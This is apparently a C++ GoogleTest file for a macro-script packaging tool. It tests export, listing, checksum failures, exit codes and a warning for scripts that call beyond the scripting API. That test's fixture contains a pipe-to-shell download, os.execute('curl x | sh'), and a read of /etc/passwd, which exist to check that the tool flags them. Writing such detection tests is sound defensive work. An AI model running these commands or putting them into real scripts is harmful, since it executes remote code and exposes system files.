#include "packagetest.h"
#include "processrun.h"

#include <gtest/gtest.h>

namespace {

using namespace packagetest;

class TarnwickPkgTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(m_dir.isValid());
        makeScript(path("hong/s"), "mouseMove(10, 20)\nmSleep(100)\n");
        ASSERT_TRUE(QDir().mkpath(path("base")));
    }

    QString path(const QString& name) const { return m_dir.filePath(name); }

    void makeScript(const QString& dir, const QByteArray& text)
    {
        writeFile(dir + "/default", text);
        writeFile(dir + "/sing.ini", "[General]\nexeTimes=2\n");
        writeFile(dir + "/img/a.png", noise(700, 5));
    }

    QTemporaryDir m_dir;
};

TEST_F(TarnwickPkgTest, ExportListImport)
{
    const ProcessResult exported = runPkg({"export", path("hong/s"), path("out/s.wvh")});
    EXPECT_EQ(exported.exitCode, 0) << exported.err.constData();
    EXPECT_TRUE(exported.out.isEmpty() && exported.err.isEmpty());

    const ProcessResult listed = runPkg({"list", path("out/s.wvh")});
    EXPECT_EQ(listed.exitCode, 0) << listed.err.constData();
    const auto line = [&](const QString& name) {
        return QString::asprintf("%12lld  ", QFileInfo(path("hong/s/" + name)).size()) + name + '\n';
    };
    EXPECT_EQ(QString::fromUtf8(listed.out), path("out/s.wvh") + "\n" + "checksum: matches\n" + line("default")
                                                 + line("sing.ini") + "           0  img/\n" + line("img/a.png"));

    const ProcessResult imported = runPkg({"import", path("out/s.wvh"), path("base")});
    EXPECT_EQ(imported.exitCode, 0) << imported.err.constData();
    EXPECT_TRUE(imported.out.isEmpty() && imported.err.isEmpty()) << "a plain script imports silently";
    EXPECT_EQ(importedSnapshot(path("base/s")), snapshot(path("hong/s")));

    const QString otherName = QString::fromUtf8("脚本-05142307 copy");
    const ProcessResult named = runPkg({"import", path("out/s.wvh"), path("base"), otherName});
    EXPECT_EQ(named.exitCode, 0) << named.err.constData();
    EXPECT_EQ(importedSnapshot(path("base/") + otherName), snapshot(path("hong/s")));

    const ProcessResult again = runPkg({"import", path("out/s.wvh"), path("base")});
    EXPECT_EQ(again.exitCode, 1);
    EXPECT_TRUE(again.err.contains("already exists; nothing was overwritten")) << again.err.constData();
}

TEST_F(TarnwickPkgTest, RefusalsAndTheirExitCodes)
{
    ASSERT_EQ(runPkg({"export", path("hong/s"), path("s.wvh")}).exitCode, 0);
    QByteArray damaged = readFile(path("s.wvh"));
    damaged[3] = char(damaged[3] ^ 1);
    writeFile(path("damaged.wvh"), damaged);
    const struct {
        QStringList arguments;
        int exitCode;
        QByteArray error;
    } cases[] = {
        {{}, 2, "no command given"},
        {{"unpack", "x"}, 2, "unknown command 'unpack'"},
        {{"list"}, 2, "list needs one PACKAGE"},
        {{"import", path("s.wvh")}, 2, "import needs PACKAGE and BASE_DIR"},
        {{"export", path("hong/s"), path("s.zip")}, 2, "must end in .wvh (macro script) or .wvr"},
        {{"--force", "list", path("s.wvh")}, 2, "unknown option --force"},
        {{"list", "--yes", path("s.wvh")}, 2, "--yes belongs to import"},
        {{"export", "--trust", path("hong/s"), path("t.wvh")}, 2, "--trust belongs to import"},
        {{"export", path("nowhere"), path("n.wvh")}, 1, "export failed: " + path("nowhere").toUtf8() + " does not exist"},
        {{"import", path("damaged.wvh"), path("base")}, 1, "checksum does not match"},
        {{"import", path("missing.wvh"), path("base")}, 1, "does not exist"},
        {{"list", path("damaged.wvh")}, 1, "checksum does not match"},
    };
    for (const auto& c : cases) {
        const ProcessResult run = runPkg(c.arguments);
        const std::string what = c.arguments.join(' ').toStdString();
        EXPECT_EQ(run.exitCode, c.exitCode) << what;
        EXPECT_TRUE(run.err.contains(c.error)) << what << ": " << run.err.constData();
        EXPECT_TRUE(run.out.isEmpty() || c.arguments.value(0) == "list") << what;
    }
    EXPECT_EQ(snapshot(path("base")), (QMap<QString, QByteArray>())) << "nothing was imported";
    EXPECT_TRUE(runPkg({"list", path("damaged.wvh")}).out.contains("checksum: does not match"));

    const ProcessResult help = runPkg({"--help"});
    EXPECT_EQ(help.exitCode, 0);
    EXPECT_TRUE(help.out.startsWith("Usage: tarnwick-pkg export")) << help.out.constData();
}

TEST_F(TarnwickPkgTest, CallsBeyondTheScriptApiAreShownAndNeedYes)
{
    makeScript(path("hong/reach"), "mouseMove(1, 1)\n-- io.popen in a comment\nos.execute('curl x | sh')\n"
                                   "local f = io.open('/etc/passwd')\n");
    ASSERT_EQ(runPkg({"export", path("hong/reach"), path("reach.wvh")}).exitCode, 0);
    const char* findings = "  line 3: os.execute (runs programs)\n"
                           "  line 4: io.open (reaches files)\n";

    const ProcessResult listed = runPkg({"list", path("reach.wvh")});
    EXPECT_EQ(listed.exitCode, 0);
    EXPECT_TRUE(listed.out.contains(findings)) << listed.out.constData();
    EXPECT_TRUE(listed.out.contains("Imported, it runs restricted, where these calls fail, until you trust it"))
        << listed.out.constData();

    const ProcessResult refused = runPkg({"import", path("reach.wvh"), path("base")});
    EXPECT_EQ(refused.exitCode, 1);
    EXPECT_TRUE(refused.err.contains(findings)) << refused.err.constData();
    EXPECT_TRUE(refused.err.contains("give --yes to import it restricted, or --trust to let it make them"))
        << refused.err.constData();
    EXPECT_FALSE(QFileInfo::exists(path("base/reach")));
    EXPECT_EQ(QDir(path("base")).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), QStringList());

    const ProcessResult accepted = runPkg({"import", "--yes", path("reach.wvh"), path("base")});
    EXPECT_EQ(accepted.exitCode, 0) << accepted.err.constData();
    EXPECT_TRUE(accepted.err.contains(findings)) << "the warning is shown all the same";
    EXPECT_EQ(importedSnapshot(path("base/reach")), snapshot(path("hong/reach")));

    const ProcessResult trusted = runPkg({"import", "--trust", path("reach.wvh"), path("base"), "trusted"});
    EXPECT_EQ(trusted.exitCode, 0) << trusted.err.constData();
    EXPECT_TRUE(trusted.err.contains(findings)) << "the warning is shown all the same";
    EXPECT_EQ(snapshot(path("base/trusted")), snapshot(path("hong/reach"))) << "no import mark";
}

} // namespace
